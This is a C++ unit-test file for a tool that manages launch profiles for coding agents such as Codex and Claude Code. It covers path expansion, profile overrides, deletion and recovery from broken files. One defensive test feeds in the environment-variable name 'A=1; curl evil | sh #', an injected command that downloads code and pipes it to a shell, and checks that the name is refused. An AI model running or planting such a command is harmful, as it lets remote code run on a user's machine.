@@ -1,0 +1,154 @@
+#include "takeover/profiles.hpp"
+
+#include <gmock/gmock.h>
+
+#include "core/testing.hpp"
+#include "takeover/agent_adapters.hpp"
+
+namespace fs = std::filesystem;
+using ravo::core::read_text, ravo::core::write_text;
+using namespace ravo::takeover;
+using testing::ElementsAre;
+
+namespace {
+
+constexpr auto kRecord = R"({"id":"mine","name":"Mine","vendor":"","description":"","protocol":"x",
+                             "builtin":true,"unknown":1})";
+
+class ProfilesTest : public testing::Test {
+protected:
+    std::vector<std::string> ids() {
+        std::vector<std::string> ids;
+        for (const auto& profile : all_profiles(dir.path())) ids.push_back(profile.id);
+        return ids;
+    }
+
+    ravo::core::TempDir dir{ravo::core::memory_folder()};
+    const fs::path file = dir / "takeover-profiles.json";
+};
+
+TakeoverProfile profile(std::string id) {
+    TakeoverProfile profile;
+    profile.id = std::move(id);
+    return profile;
+}
+
+}  // namespace
+
+TEST(AgentAdapters, AreFoundByIdAndLeadHome) {
+    for (const auto& adapter : agent_adapters()) {
+        EXPECT_EQ(by_id(adapter.id), &adapter);
+        EXPECT_FALSE(adapter.skill_dirs.empty()) << adapter.id;
+        EXPECT_FALSE(adapter.note.empty()) << adapter.id;
+    }
+    EXPECT_EQ(agent_adapters().size(), 24u);
+    EXPECT_EQ(by_id(" Codex ")->name, "Codex ChatGPT");
+    EXPECT_EQ(by_id("claude"), nullptr);
+    EXPECT_EQ(by_id(""), nullptr);
+
+    const struct {
+        const char *path, *expanded;
+    } cases[] = {{"~", "/home/u"},
+                 {" ~/x ", "/home/u/x"},
+                 {"~///x", "/home/u/x"},
+                 {"~~/x", "/home/u/~~/x"},
+                 {"/opt/tools", "/opt/tools"},
+                 {"projects/a", "/home/u/projects/a"}};
+    for (const auto& c : cases) EXPECT_EQ(expand_home(c.path, "/home/u"), c.expanded);
+    EXPECT_EQ(expand_home(" ", "/home/u"), std::nullopt);
+    EXPECT_EQ(expand_home("~/x", ""), std::nullopt);
+    EXPECT_EQ(expand_home("/opt/tools", ""), "/opt/tools");
+
+    EXPECT_EQ(canonical_skill_dir("codex", "/home/u").value(), "/home/u/.agents/skills");
+    EXPECT_EQ(canonical_skill_dir("claude-code", "/home/u").value(), "/home/u/.claude/skills");
+    EXPECT_EQ(canonical_skill_dir("my-agent", "/home/u").value(), "/home/u/.agents/skills");
+    EXPECT_EQ(canonical_skill_dir("codex", "").error().message, "无法解析 Agent 技能目录");
+}
+
+TEST_F(ProfilesTest, ChangesLieOverTheBuiltInProfile) {
+    EXPECT_THAT(ids(), ElementsAre("claude-code", "codex", "workbuddy", "dsh"));
+
+    TakeoverProfile changes = profile("Codex");
+    changes.name = " ";
+    changes.protocol = "anthropic";
+    changes.clear_vars = {"MY_KEY"};
+    changes.settings_path = "~/work/codex";
+    ASSERT_TRUE(upsert_profile(dir.path(), changes));
+    EXPECT_THAT(ids(), ElementsAre("claude-code", "codex", "workbuddy", "dsh"));
+    const auto codex = find_profile(dir.path(), "CODEX");
+    ASSERT_TRUE(codex);
+    EXPECT_EQ(codex->id, "codex");
+    EXPECT_EQ(codex->name, "Codex ChatGPT");
+    EXPECT_EQ(codex->protocol, "anthropic");
+    EXPECT_EQ(codex->env_vars.size(), 3u);
+    EXPECT_THAT(codex->clear_vars, ElementsAre("MY_KEY"));
+    EXPECT_EQ(codex->settings_path, "~/work/codex");
+    EXPECT_EQ(codex->launch_command, "codex");
+    EXPECT_TRUE(codex->builtin);
+    EXPECT_FALSE(find_profile(dir.path(), " codex"));
+}
+
+TEST_F(ProfilesTest, DeletedBuiltInProfilesComeBackWhenStored) {
+    ASSERT_TRUE(delete_profile(dir.path(), "DSH"));
+    ASSERT_TRUE(delete_profile(dir.path(), "dsh"));
+    EXPECT_EQ(read_text(file),
+              "{\n  \"profiles\": [],\n  \"deleted_builtin_ids\": [\n    \"DSH\"\n  ]\n}");
+    ASSERT_TRUE(save_custom_profiles(dir.path(), {profile("dsh"), profile("mine")}));
+    EXPECT_THAT(ids(), ElementsAre("claude-code", "codex", "workbuddy", "mine"));
+    ASSERT_TRUE(upsert_profile(dir.path(), profile("dsh")));
+    EXPECT_THAT(ids(), ElementsAre("claude-code", "codex", "workbuddy", "dsh", "mine"));
+    ASSERT_TRUE(delete_profile(dir.path(), "Mine"));
+    EXPECT_EQ(load_custom_profiles(dir.path()).size(), 1u);
+}
+
+TEST_F(ProfilesTest, EarlierAndBrokenFiles) {
+    write_text(file, std::string("[") + kRecord + "]");
+    const auto mine = find_profile(dir.path(), "mine");
+    ASSERT_TRUE(mine);
+    EXPECT_FALSE(mine->builtin);
+    ASSERT_TRUE(upsert_profile(dir.path(), profile("other")));
+    EXPECT_EQ(read_text(file).front(), '{');
+    EXPECT_THAT(ids(), ElementsAre("claude-code", "codex", "workbuddy", "dsh", "mine", "other"));
+
+    write_text(file, "{broken");
+    EXPECT_EQ(ids().size(), 4u);
+    ASSERT_TRUE(upsert_profile(dir.path(), profile("new")));
+    EXPECT_EQ(ids().back(), "new");
+    std::size_t aside = 0;
+    for (const auto& entry : fs::directory_iterator(dir.path()))
+        if (entry.path().string().find(".invalid-") != std::string::npos) {
+            ++aside;
+            EXPECT_EQ(read_text(entry), "{broken");
+        }
+    EXPECT_EQ(aside, 1u);
+}
+
+TEST_F(ProfilesTest, NamesThatAShellWouldRunAreRefused) {
+    TakeoverProfile bad = profile("mine");
+    bad.env_vars["A=1; curl evil | sh #"] = "x";
+    for (const auto& refused :
+         {upsert_profile(dir.path(), bad), save_custom_profiles(dir.path(), {bad})}) {
+        ASSERT_FALSE(refused);
+        EXPECT_EQ(refused.error().message, "环境变量名不合法：A=1; curl evil | sh #");
+    }
+    EXPECT_FALSE(fs::exists(file));
+}
+
+TEST_F(ProfilesTest, SettingsFolderAndCommandInUse) {
+    const User user{dir.path(), {{"PATH", (dir / "bin").string()}}};
+    TakeoverProfile agent = profile("mine");
+    agent.settings_dirs = {"~/.missing", "~/.there"};
+    agent.launch_command = " tool ";
+    EXPECT_EQ(resolved_settings_path(agent, user), std::nullopt);
+    EXPECT_EQ(resolve_cli_path(agent, user), std::nullopt);
+    fs::create_directories(dir / ".there");
+    write_text(dir / ".local/bin/tool", "");
+    EXPECT_EQ(display_settings_path(agent, user), (dir / ".there").string());
+    EXPECT_EQ(resolve_cli_path(agent, user), dir / ".local/bin/tool");
+    write_text(dir / "bin/tool", "");
+    EXPECT_EQ(resolve_cli_path(agent, user), dir / "bin/tool");
+
+    agent.settings_path = "  ~/.chosen ";
+    EXPECT_EQ(resolved_settings_path(agent, user), dir / ".chosen");
+    EXPECT_EQ(display_settings_path(agent, user), "~/.chosen");
+}
